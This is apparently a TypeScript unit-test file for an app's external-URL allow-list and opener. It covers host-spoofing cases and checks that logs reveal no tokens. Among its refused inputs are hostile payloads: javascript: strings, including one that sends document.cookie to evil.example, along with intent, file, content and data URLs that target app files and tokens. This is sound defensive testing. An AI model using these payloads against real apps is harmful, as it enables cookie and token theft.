/*
 * Pins down which addresses may leave the app and what happens when one is handed over. The first
 * group only asks the allow-list for a yes or no; the second goes through the opener with a fake
 * launcher, which records the addresses it receives. Debug lines are captured as well, since a
 * refused or failed address must not show up there beyond its scheme.
 */
import { captureDebugLines } from './debug-log';
import { FakeUrlLauncher } from './url-launcher.fake';
import { isAllowedExternalUrl, openExternalUrl, urlLauncherProvider, type ExternalUrlKind } from './url-opener';

let launcher: FakeUrlLauncher;
let lines: string[];
let restore: () => void;
beforeEach(() => {
  launcher = new FakeUrlLauncher();
  urlLauncherProvider.override(launcher);
  lines = [];
  // The capture is undone after each test, together with the launcher override, so later tests
  // start with neither.
  restore = captureDebugLines(lines);
});
afterEach(() => {
  urlLauncherProvider.reset();
  restore();
});

/**
 * The messenger kind is left out here, so the rows that need it name it themselves.
 */
const CONTENT: ExternalUrlKind[] = ['https', 'http', 'mailto', 'tel'];

describe('the allow-list', () => {
  // Each row gives the address, the kinds the caller allows and the expected answer. With
  // undefined the default applies, which takes https but not http. The messenger rows turn on the
  // host: t.me passes, while t.me as a path, as the start of a longer host or as the user name
  // before an @ does not. A user part is refused even when the real host is t.me.
  it.each<[string, ExternalUrlKind[] | undefined, boolean]>([
    ['https://pay.example/checkout/7', undefined, true],
    ['  HTTPS://Pay.Example/checkout  ', undefined, true],
    ['http://blog.example/post', undefined, false],
    ['http://blog.example/post', CONTENT, true],
    ['mailto:help@velrano.example', CONTENT, true],
    ['mailto:help@velrano.example', ['https'], false],
    ['tel:+375291234567', CONTENT, true],
    ['tel:+375 (29) 123-45-67', CONTENT, true],
    ['tel:*100#', CONTENT, false],
    ['https://t.me/velrano_bot?start=abc', ['messenger'], true],
    ['https://telegram.me/velrano_bot', ['messenger'], true],
    ['tg://resolve?domain=velrano_bot', ['messenger'], true],
    ['https://evil.example/t.me', ['messenger'], false],
    ['https://t.me.evil.example/bot', ['messenger'], false],
    ['https://evil.example@t.me/bot', ['messenger'], false],
    ['https://t.me@evil.example/bot', ['messenger'], false],
    ['https://user:pw@pay.example/', undefined, false],
    ['https://pay.example\\@evil.example/', undefined, false],
    ['https:///no-host', undefined, false],
    ['https:pay.example', undefined, false],
    ['//pay.example/x', undefined, false],
    ['https://pay.example/a b', undefined, false],
    ['https://pay.example/\nx', undefined, false],
    ['', undefined, false],
  ])('%p with %p → %p', (url, allow, allowed) => {
    expect(isAllowedExternalUrl(url, allow)).toBe(allowed);
  });

  // Whatever a screen allows, these never open.
  it.each([
    'javascript:alert(document.cookie)',
    'JavaScript:alert(1)',
    'intent://scan/#Intent;scheme=zxing;package=com.evil;end',
    'file:///data/data/com.velrano.app/shared_prefs/x.xml',
    'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
    'content://com.velrano.app.provider/tokens',
    'vbscript:msgbox(1)',
    'velrano://listing/1',
  ])('%s is refused', (url) => {
    // All five kinds used in these tests are allowed at once, so the refusal cannot come from a
    // list that is too narrow.
    expect(isAllowedExternalUrl(url, [...CONTENT, 'messenger'])).toBe(false);
  });
});

describe('openExternalUrl', () => {
  it('hands an allowed address over and answers true', async () => {
    expect(await openExternalUrl(' https://pay.example/checkout/7?session=s1 ')).toBe(true);
    // The launcher receives the address without the surrounding blanks and with its query intact.
    expect(launcher.opened).toEqual(['https://pay.example/checkout/7?session=s1']);
    expect(lines).toEqual([]);
  });

  it('refuses the rest without opening, naming only the scheme', async () => {
    // The script text contains an https address, but the scheme at the start decides, even with
    // the wider list.
    expect(await openExternalUrl('javascript:fetch("https://evil.example?c="+document.cookie)', CONTENT)).toBe(false);
    expect(launcher.opened).toEqual([]);
    expect(lines).toEqual(['[Url] not opened: javascript is not allowed here']);
  });

  it('answers false when no app opens it, without the address in the line', async () => {
    // The error text itself repeats the address with its token, so printing the error would put
    // the token in the log; the expected line keeps only the scheme.
    launcher.failWith = new Error("Could not open URL 'https://pay.example/checkout?token=secret'");
    expect(await openExternalUrl('https://pay.example/checkout?token=secret')).toBe(false);
    expect(lines).toEqual(['[Url] open failed: https']);
  });
});
